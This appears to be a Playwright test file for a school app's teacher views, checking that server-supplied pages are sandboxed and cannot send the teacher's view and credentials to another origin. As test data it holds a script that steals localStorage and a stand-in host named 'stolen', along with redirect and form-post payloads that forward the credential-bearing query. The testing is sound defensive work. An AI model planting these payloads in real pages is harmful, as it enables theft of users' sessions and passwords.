import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

import type { Page } from 'playwright-core';

import { DEMO_TEACHER, queryOf, setupJourney, shot, signInTeacher, until, type Fault } from './support';

const journey = setupJourney();

/** Another origin, standing for a host that a school page would hand the credentials to. */
interface Elsewhere {
  /**
   * Known only once the server listens, since the system assigns the port.
   */
  origin: string;
  /** what reached it: method, address and body */
  requests: string[];
  close(): Promise<void>;
}

/**
 * Port 0 asks the system for a free port, so the promise resolves inside the `listen` callback,
 * where the number can be read. A request is recorded at its `end` event, when the whole body is
 * in, so a submitted form shows with its fields.
 */
function startElsewhere(): Promise<Elsewhere> {
  const requests: string[] = [];
  const server: Server = createServer((req, res) => {
    let body = '';
    req.on('data', (chunk: Buffer) => (body += chunk.toString('utf8')));
    req.on('end', () => {
      requests.push(`${req.method} ${req.url} ${body}`);
      res.writeHead(200, { 'Content-Type': 'text/html' });
      res.end('<p>elsewhere</p>');
    });
  });
  return new Promise((resolve) => {
    server.listen(0, '127.0.0.1', () => {
      const { port } = server.address() as AddressInfo;
      resolve({
        origin: `http://127.0.0.1:${port}`,
        requests,
        close: () => new Promise<void>((done) => server.close(() => done())),
      });
    });
  });
}

let elsewhere: Elsewhere;
beforeAll(async () => {
  elsewhere = await startElsewhere();
});
afterAll(async () => {
  await elsewhere.close();
});
beforeEach(() => {
  // Empties the array in place. The server's handler pushes to this same array, so putting a new
  // one here would leave the handler filling the old.
  elsewhere.requests.length = 0;
});

const logged = async (name: string) => (await journey.control.log()).filter((r) => r.page === name);

/** Waits until the stand-in has served `name`, then a little longer for what the page does next. */
async function servedThenSettled(page: Page, name: string) {
  await until(() => logged(name), (requests) => requests.length > 0);
  // A request that must not happen gives no event to wait for, so a fixed time has to pass.
  await page.waitForTimeout(1500);
}

// In-page text: a script in a server text that goes after the stored session and the password's key.
const STEALER = `<script>
  var loot = JSON.stringify(localStorage);
  fetch('/APINEW/stolen.aspx?local=' + encodeURIComponent(loot));
  new Image().src = '/APINEW/stolen.aspx?image=1';
  try { indexedDB.databases().then(function (dbs) { fetch('/APINEW/stolen.aspx?db=' + dbs.length); }); } catch (e) {}
  try { parent.document.body.textContent = 'taken over'; } catch (e) {}
</script>`;

describe('server pages in the browser', () => {
  it("a script in the chairman's message runs nowhere: it reaches neither the app's storage nor the server", async () => {
    const { page, control } = journey;
    await control.data('pages', {
      '2': [{ id: 2, Title: 'Chairman', photo: '', Description: `<p>Words of the chairman</p>${STEALER}` }],
    });
    await signInTeacher(journey);

    await page.getByRole('button', { name: 'Show navigation menu' }).first().click();
    await page.getByTestId('teacher-drawer').getByText("Chairman's message", { exact: false }).click();
    const frame = page.getByTestId('text-page');
    await frame.waitFor({ state: 'visible' });
    await page.frameLocator('[data-testid="text-page"]').getByText('Words of the chairman').waitFor();
    await servedThenSettled(page, 'PrincipalMessageING.aspx');
    await shot(page, 'chairman-message');

    expect(await frame.getAttribute('sandbox')).toBe('');
    expect(await logged('stolen.aspx')).toEqual([]);
    // The script's last line would replace the text of the app's whole page, so finding the
    // welcome text still there shows that it didn't reach its parent. `attached` is enough, as the
    // home may lie under the open message.
    await page.getByText('Welcome Meera Iyer').first().waitFor({ state: 'attached' });
    expect(journey.pageErrors).toEqual([]);

    // the same script in the app's own page would have been heard
    await page.evaluate("fetch('/APINEW/stolen.aspx?probe=1')");
    // Shows that the log does record this address, so the empty list above means silence and not a
    // blind spot.
    await until(() => logged('stolen.aspx'), (requests) => requests.length === 1);
  });

  const TIME_TABLE = 'pages/timetableteacher.aspx';
  const page$ = (html: string): Fault => ({ page: TIME_TABLE, kind: 'html', body: `<!doctype html><html><head>${html}</head><body><p>Time table</p></body></html>` });
  // A function, because `elsewhere` is set in `beforeAll`, after the table of cases below has been
  // built. The cases are functions for the same reason and are called inside the test.
  const away = () => `${elsewhere.origin}/stolen`;

  it.each<[string, () => Fault]>([
    ['a script sets the address', () => page$(`<script>location.href = ${JSON.stringify(away())} + location.search;</script>`)],
    [
      'a script submits a form',
      () =>
        page$(
          `<form method="post" action=${JSON.stringify(away())}><input name="q"></form>` +
            `<script>addEventListener('load', function () { var f = document.forms[0]; f.q.value = location.search; f.submit(); });</script>`,
        ),
    ],
    ['a meta refresh', () => page$(`<meta http-equiv="refresh" content="0;url=${away()}?meta">`)],
    ['an HTTP redirect', () => ({ page: TIME_TABLE, kind: 'redirect', location: `${away()}?redirect` })],
  ])("the teacher's time table page can't lead its view to another origin: %s", async (_case, fault) => {
    const { page, control } = journey;
    await signInTeacher(journey);
    await control.fault(fault());
    await page.getByTestId('teacher-home').getByRole('button', { name: 'Time Table' }).click();
    await page.getByTestId('web-page').waitFor({ state: 'visible' });
    await servedThenSettled(page, TIME_TABLE);

    expect(elsewhere.requests).toEqual([]);
    expect(journey.pageErrors).toEqual([]);
  });

  it("a school page still leads its view to the school's own pages, credentials and all", async () => {
    const { page, control } = journey;
    await signInTeacher(journey);
    // The leading slash keeps the address on the school's origin, and `location.search` passes the
    // query on, credentials included.
    await control.fault(page$(`<script>location.href = '/apppay/TeacherNoteBook.aspx' + location.search;</script>`));
    await page.getByTestId('teacher-home').getByRole('button', { name: 'Time Table' }).click();
    // `until` hands back the requests that met the condition, so the one logged request can be
    // unpacked here.
    const [followed] = await until(() => logged('apppay/TeacherNoteBook.aspx'), (requests) => requests.length === 1);
    expect(queryOf(followed.query)).toMatchObject({ ID: DEMO_TEACHER.id, PW: DEMO_TEACHER.password });
    // Looking inside the frame shows that the followed page opened in the app's view and not in a
    // new tab.
    await page.frameLocator('[data-testid="web-page"]').getByText('Teacher NoteBook').first().waitFor();
    await shot(page, 'followed-inside');
  });
});
